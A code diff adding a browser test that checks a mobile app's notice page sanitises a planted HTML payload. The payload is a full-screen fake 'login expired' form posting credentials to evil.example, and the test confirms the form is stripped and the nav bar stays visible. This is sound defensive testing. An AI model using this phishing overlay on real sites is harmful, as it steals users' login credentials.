@@ -1,6 +1,6 @@
 import { expect, it } from 'vitest'
 import { demoAccounts } from '../server/data/accounts.js'
-import { logIn, usePhone } from './browser.js'
+import { logIn, logInHome, openRoute, usePhone } from './browser.js'
 
 const shared = usePhone()
 
@@ -37,6 +37,52 @@ it('shows the work menu by its route and a notice with its sanitised rich text a
   const src = await image.getAttribute('src')
   expect(src).toMatch(/^https?:\/\//)
   await expect.poll(() => image.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
+  expect(phone.pageErrors).toEqual([])
+  expect(phone.consoleErrors).toEqual([])
+})
+
+it('a notice drawing a fake "登录已过期" form over the screen shows no form and covers no bar', async () => {
+  const { phone } = shared
+  const { page } = phone
+  const payload =
+    '<p>停水通知</p>' +
+    '<div class="fake-login" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">' +
+    '<form action="https://evil.example/steal" method="post"><h3>登录已过期</h3>' +
+    '<input name="username"><input type="password" name="passwd"><button type="submit">重新登录</button>' +
+    '</form></div>'
+  const planted = (url: URL) =>
+    url.pathname.endsWith('/app/notice.listNotices') && url.searchParams.has('noticeId')
+  await page.route(
+    planted,
+    (route) =>
+      route.fulfill({
+        contentType: 'application/json',
+        body: JSON.stringify({
+          code: 0,
+          notices: [
+            { noticeId: 'N-FAKE', title: '停水通知', startTime: '2025-02-20 08:30:00', context: payload },
+          ],
+        }),
+      }),
+    { times: 1 },
+  )
+  // a first launch, whatever ran before on this phone
+  await page.goto('/')
+  await page.evaluate(() => localStorage.clear())
+  await logInHome(page, demoAccounts.single)
+  await openRoute(page, '/pages/notice/detail/noticeDetail?noticeId=N-FAKE')
+  const content = page.locator('.notice-detail__content').filter({ visible: true })
+  await expect.poll(() => content.innerText()).toContain('登录已过期')
+  expect(await content.locator('form, input, button, select, textarea').count()).toBe(0)
+  expect(await content.evaluate((el) => getComputedStyle(el).contain)).toContain('paint')
+  // the planted full-screen layer is drawn inside the article: the bar above stays on top
+  const bar = page.locator('.van-nav-bar').filter({ visible: true })
+  const box = (await bar.boundingBox())!
+  const onTop = await page.evaluate(
+    ([x, y]) => document.elementFromPoint(x, y)?.closest('.van-nav-bar, .fake-login')?.className ?? '',
+    [box.x + box.width / 2, box.y + box.height / 2],
+  )
+  expect(onTop).toContain('van-nav-bar')
   expect(phone.pageErrors).toEqual([])
   expect(phone.consoleErrors).toEqual([])
 })
